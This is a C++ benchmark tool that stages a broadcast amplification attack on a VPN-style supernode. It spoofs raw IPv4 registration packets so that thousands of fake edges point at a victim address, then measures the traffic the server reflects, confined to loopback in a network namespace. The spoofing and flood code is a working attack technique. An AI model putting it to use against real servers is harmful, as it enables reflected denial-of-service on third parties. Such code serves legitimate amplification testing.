// bcastflood: broadcast amplification as an attacker would set it up. It
// registers K edges of one community at a victim's address with spoofed
// REGISTER_SUPERs (raw IPv4, forged source), then an edge of its own in the
// community sends broadcast PACKETs, and a raw socket counts every datagram
// the supernode sends toward the victim. Runs only in a network namespace
// of its own (bench/run_broadcast_flood.sh makes one) and needs root there.
//
//   bcastflood --server 127.0.0.1:PORT --edges K [--placement socket|ports|addresses]
//              [--community NAME] [--payload B] [--broadcasts N] [--gap-ms G]
//              [--rate R --seconds S]
//
// placement: all K edges at 127.0.0.99:40000 (socket), at K ports of
// 127.0.0.99 (ports), or at K addresses 127.99.x.y (addresses). Without
// --rate it sends N broadcasts one at a time, each after the victim has been
// quiet for G ms, and prints the median per broadcast; with --rate it sends R
// broadcasts a second for S seconds and prints the totals. One line of
// key=value either way.
#include <arpa/inet.h>
#include <netinet/in.h>
#include <netinet/ip.h>
#include <netinet/udp.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <thread>
#include <vector>

#include "edge_wire.h"
#include "only_loopback.h"

namespace {

using clock_type = std::chrono::steady_clock;

constexpr uint32_t VICTIM_ADDR = (127u << 24) | 99u;        // 127.0.0.99
constexpr uint32_t VICTIM_NET = (127u << 24) | (99u << 16);  // 127.99.0.0, for "addresses"
constexpr uint16_t VICTIM_PORT = 40000;

struct settings {
    sockaddr_in server{};
    std::string community = "bcastflood";
    std::string placement = "socket";
    uint32_t edges = 2000;
    std::size_t payload = 64;
    int broadcasts = 5;
    int gap_ms = 300;
    double rate = 0;
    double seconds = 0;
};

bool parse(int argc, char** argv, settings& s) {
    bool have_server = false;
    for (int i = 1; i + 1 < argc; i += 2) {
        const std::string key = argv[i];
        const char* v = argv[i + 1];
        if (key == "--server") {
            const char* colon = std::strrchr(v, ':');
            if (!colon) return false;
            const std::string host(v, colon);
            s.server.sin_family = AF_INET;
            s.server.sin_port = htons(static_cast<uint16_t>(std::atoi(colon + 1)));
            have_server = inet_pton(AF_INET, host.c_str(), &s.server.sin_addr) == 1 &&
                          (ntohl(s.server.sin_addr.s_addr) >> 24) == 127 && s.server.sin_port != 0;
        } else if (key == "--edges") s.edges = static_cast<uint32_t>(std::strtoul(v, nullptr, 10));
        else if (key == "--placement") s.placement = v;
        else if (key == "--community") s.community = v;
        else if (key == "--payload") s.payload = std::strtoul(v, nullptr, 10);
        else if (key == "--broadcasts") s.broadcasts = std::atoi(v);
        else if (key == "--gap-ms") s.gap_ms = std::atoi(v);
        else if (key == "--rate") s.rate = std::atof(v);
        else if (key == "--seconds") s.seconds = std::atof(v);
        else return false;
    }
    const bool placement_ok = s.placement == "socket" || s.placement == "ports" || s.placement == "addresses";
    const bool flood_ok = s.rate == 0 ? s.seconds == 0 : s.rate > 0 && s.rate <= 10000 && s.seconds > 0 && s.seconds <= 120;
    return have_server && placement_ok && flood_ok && s.edges >= 1 && s.edges <= 200000 && s.payload <= 1400 &&
           s.broadcasts >= 1 && s.broadcasts <= 1000 && s.gap_ms >= 10 && s.gap_ms <= 5000;
}

// Where spoofed edge i sits, in host order.
void spoofed_source(const settings& s, uint32_t i, uint32_t& addr, uint16_t& port) {
    addr = VICTIM_ADDR;
    port = VICTIM_PORT;
    if (s.placement == "ports") port = static_cast<uint16_t>(1024 + i % 64000);
    if (s.placement == "addresses") addr = VICTIM_NET + 1 + i;
}

bool toward_victim(uint32_t dst) {
    return dst == VICTIM_ADDR || (dst >= VICTIM_NET + 1 && dst < VICTIM_NET + 1 + 200000);
}

// Counts what the supernode sends toward the victim: a raw socket sees a
// copy of every UDP datagram delivered on this host.
struct victim_counter {
    int fd = -1;
    uint16_t server_port = 0;
    std::atomic<bool> running{true};
    std::atomic<uint64_t> datagrams{0};
    std::atomic<uint64_t> bytes{0};  // UDP payload bytes
    std::atomic<int64_t> last_ns{0};
    std::thread reader;

    bool open(uint16_t port) {
        server_port = port;
        fd = ::socket(AF_INET, SOCK_RAW, IPPROTO_UDP);
        if (fd < 0) return false;
        const int big = 256 << 20;
        ::setsockopt(fd, SOL_SOCKET, SO_RCVBUFFORCE, &big, sizeof big);
        reader = std::thread([this] { run(); });
        return true;
    }
    void run() {
        uint8_t buf[4096];
        while (running) {
            pollfd p{fd, POLLIN, 0};
            if (::poll(&p, 1, 50) <= 0) continue;
            const ssize_t n = ::recv(fd, buf, sizeof buf, MSG_DONTWAIT);
            if (n < static_cast<ssize_t>(sizeof(iphdr) + sizeof(udphdr))) continue;
            const auto* ip = reinterpret_cast<const iphdr*>(buf);
            const std::size_t ihl = ip->ihl * 4u;
            if (static_cast<std::size_t>(n) < ihl + sizeof(udphdr)) continue;
            const auto* udp = reinterpret_cast<const udphdr*>(buf + ihl);
            if (ntohs(udp->source) != server_port || !toward_victim(ntohl(ip->daddr))) continue;
            datagrams.fetch_add(1);
            bytes.fetch_add(static_cast<std::size_t>(n) - ihl - sizeof(udphdr));
            last_ns = clock_type::now().time_since_epoch().count();
        }
    }
    void stop() {
        running = false;
        if (reader.joinable()) reader.join();
        if (fd >= 0) ::close(fd);
    }
    // Waits until nothing has come for quiet_ms (at most 30 s).
    void settle(int quiet_ms) const {
        const auto limit = clock_type::now() + std::chrono::seconds(30);
        while (clock_type::now() < limit) {
            std::this_thread::sleep_for(std::chrono::milliseconds(quiet_ms / 4 + 1));
            const int64_t since = clock_type::now().time_since_epoch().count() - last_ns.load();
            if (since > int64_t{quiet_ms} * 1000000) return;
        }
    }
};

// Sends datagrams with a forged source through a raw socket.
struct spoofer {
    int fd = -1;
    bool open() {
        fd = ::socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
        const int on = 1;
        return fd >= 0 && ::setsockopt(fd, IPPROTO_IP, IP_HDRINCL, &on, sizeof on) == 0;
    }
    bool send(uint32_t src, uint16_t sport, const sockaddr_in& to, const uint8_t* data, std::size_t len) {
        uint8_t pkt[2048];
        auto* ip = reinterpret_cast<iphdr*>(pkt);
        auto* udp = reinterpret_cast<udphdr*>(pkt + sizeof(iphdr));
        std::memset(pkt, 0, sizeof(iphdr) + sizeof(udphdr));
        ip->version = 4;
        ip->ihl = 5;
        ip->ttl = 64;
        ip->protocol = IPPROTO_UDP;
        ip->saddr = htonl(src);
        ip->daddr = to.sin_addr.s_addr;
        udp->source = htons(sport);
        udp->dest = to.sin_port;
        udp->len = htons(static_cast<uint16_t>(sizeof(udphdr) + len));  // checksum 0: none
        std::memcpy(pkt + sizeof(iphdr) + sizeof(udphdr), data, len);
        const std::size_t total = sizeof(iphdr) + sizeof(udphdr) + len;
        ip->tot_len = htons(static_cast<uint16_t>(total));
        return ::sendto(fd, pkt, total, 0, reinterpret_cast<const sockaddr*>(&to), sizeof to) ==
               static_cast<ssize_t>(total);
    }
};

mac_address spoofed_mac(uint32_t i) {
    return {0x02, 0xee, static_cast<uint8_t>(i >> 16), static_cast<uint8_t>(i >> 8), static_cast<uint8_t>(i), 0x01};
}

// Registers the K spoofed edges, at most `window` unanswered at a time (the
// answers go to the victim, where the counter sees them); returns the count
// answered.
uint64_t register_spoofed(const settings& s, spoofer& sp, victim_counter& vc) {
    const auto community = community_field(s.community.c_str());
    const uint64_t base = vc.datagrams.load();
    constexpr uint32_t WINDOW = 128;
    uint8_t buf[MAX_DATAGRAM];
    auto stalled_since = clock_type::now();
    uint64_t written_off = 0;
    for (uint32_t i = 0; i < s.edges;) {
        const uint64_t answered = vc.datagrams.load() - base;
        if (i - answered - written_off >= WINDOW) {
            if (clock_type::now() - stalled_since > std::chrono::milliseconds(200)) {
                written_off = i - answered;  // lost; go on
                stalled_since = clock_type::now();
            }
            std::this_thread::sleep_for(std::chrono::microseconds(50));
            continue;
        }
        stalled_since = clock_type::now();
        uint32_t addr = 0;
        uint16_t port = 0;
        spoofed_source(s, i, addr, port);
        const std::size_t len = build_register_super(buf, community, spoofed_mac(i), i, 0x0A000000u | (i & 0xFFFFFF));
        if (sp.send(addr, port, s.server, buf, len)) ++i;
    }
    vc.settle(200);
    return vc.datagrams.load() - base;
}

// The community's own edge, which sends the broadcasts from a real socket.
struct broadcaster {
    int fd = -1;
    std::array<char, COMMUNITY_NAME_SIZE> community{};
    mac_address mac{0x02, 0xbc, 0xbc, 0, 0, 1};

    bool open(const settings& s) {
        community = community_field(s.community.c_str());
        fd = ::socket(AF_INET, SOCK_DGRAM, 0);
        sockaddr_in me{};
        me.sin_family = AF_INET;
        me.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        if (fd < 0 || ::bind(fd, reinterpret_cast<sockaddr*>(&me), sizeof me) != 0) return false;
        if (::connect(fd, reinterpret_cast<const sockaddr*>(&s.server), sizeof s.server) != 0) return false;
        uint8_t buf[MAX_DATAGRAM];
        const std::size_t len = build_register_super(buf, community, mac, 1, 0x0AFFFF01u);
        for (int attempt = 0; attempt < 5; ++attempt) {
            if (::send(fd, buf, len, 0) != static_cast<ssize_t>(len)) return false;
            pollfd p{fd, POLLIN, 0};
            if (::poll(&p, 1, 500) > 0 && ::recv(fd, buf, sizeof buf, 0) > 0) return true;
        }
        return false;
    }
    std::size_t send_broadcast(std::size_t payload) {
        uint8_t buf[MAX_DATAGRAM];
        build_packet_head(buf, community, mac, BROADCAST_MAC);
        std::memset(buf + EDGE_PACKET_HEAD, 0x42, payload);
        const std::size_t len = EDGE_PACKET_HEAD + payload;
        return ::send(fd, buf, len, 0) == static_cast<ssize_t>(len) ? len : 0;
    }
};

double median(std::vector<double> v) {
    if (v.empty()) return 0;
    std::sort(v.begin(), v.end());
    return v[v.size() / 2];
}

void measure_one_by_one(const settings& s, broadcaster& b, victim_counter& vc) {
    std::vector<double> dgrams, bytes;
    std::size_t in_len = 0;
    for (int n = 0; n < s.broadcasts; ++n) {
        const uint64_t d0 = vc.datagrams.load(), b0 = vc.bytes.load();
        in_len = b.send_broadcast(s.payload);
        vc.last_ns = clock_type::now().time_since_epoch().count();
        vc.settle(s.gap_ms);
        dgrams.push_back(static_cast<double>(vc.datagrams.load() - d0));
        bytes.push_back(static_cast<double>(vc.bytes.load() - b0));
    }
    const double per_bcast_bytes = median(bytes);
    std::printf("in_bytes=%zu out_datagrams=%.0f out_bytes=%.0f byte_ratio=%.1f min_datagrams=%.0f max_datagrams=%.0f",
                in_len, median(dgrams), per_bcast_bytes, in_len ? per_bcast_bytes / static_cast<double>(in_len) : 0.0,
                *std::min_element(dgrams.begin(), dgrams.end()), *std::max_element(dgrams.begin(), dgrams.end()));
}

void flood(const settings& s, broadcaster& b, victim_counter& vc) {
    const uint64_t d0 = vc.datagrams.load(), b0 = vc.bytes.load();
    const auto start = clock_type::now();
    const auto end = start + std::chrono::duration<double>(s.seconds);
    uint64_t sent = 0;
    std::size_t in_len = 0;
    while (clock_type::now() < end) {
        const auto due = start + std::chrono::duration<double>(static_cast<double>(sent) / s.rate);
        std::this_thread::sleep_until(due);
        in_len = b.send_broadcast(s.payload);
        ++sent;
    }
    vc.settle(200);
    std::printf("broadcasts_sent=%llu in_bytes=%zu out_datagrams=%llu out_bytes=%llu",
                static_cast<unsigned long long>(sent), in_len,
                static_cast<unsigned long long>(vc.datagrams.load() - d0),
                static_cast<unsigned long long>(vc.bytes.load() - b0));
}

}  // namespace

int main(int argc, char** argv) {
    if (!only_loopback_or_refuse("bcastflood")) return 3;
    settings s;
    if (!parse(argc, argv, s)) {
        std::fprintf(stderr,
                     "usage: bcastflood --server 127.x.y.z:PORT --edges K<=200000 [--placement socket|ports|addresses]\n"
                     "                  [--community NAME] [--payload B<=1400] [--broadcasts N<=1000] [--gap-ms G]\n"
                     "                  [--rate R<=10000 --seconds S<=120]\n");
        return 2;
    }
    victim_counter vc;
    spoofer sp;
    broadcaster b;
    if (!vc.open(ntohs(s.server.sin_port)) || !sp.open()) {
        std::fprintf(stderr, "bcastflood: raw sockets need root (in the namespace)\n");
        vc.stop();
        return 1;
    }
    const uint64_t registered = register_spoofed(s, sp, vc);
    if (!b.open(s)) {
        std::fprintf(stderr, "bcastflood: the broadcasting edge did not register\n");
        vc.stop();
        return 1;
    }
    // For a script that starts honest traffic once the attack is set up.
    std::fprintf(stderr, "bcastflood: registered, broadcasting\n");
    std::fflush(stderr);
    std::printf("placement=%s edges=%u acked=%llu payload=%zu ", s.placement.c_str(), s.edges,
                static_cast<unsigned long long>(registered), s.payload);
    if (s.rate > 0)
        flood(s, b, vc);
    else
        measure_one_by_one(s, b, vc);
    std::printf("\n");
    vc.stop();
    ::close(b.fd);
    ::close(sp.fd);
    return 0;
}
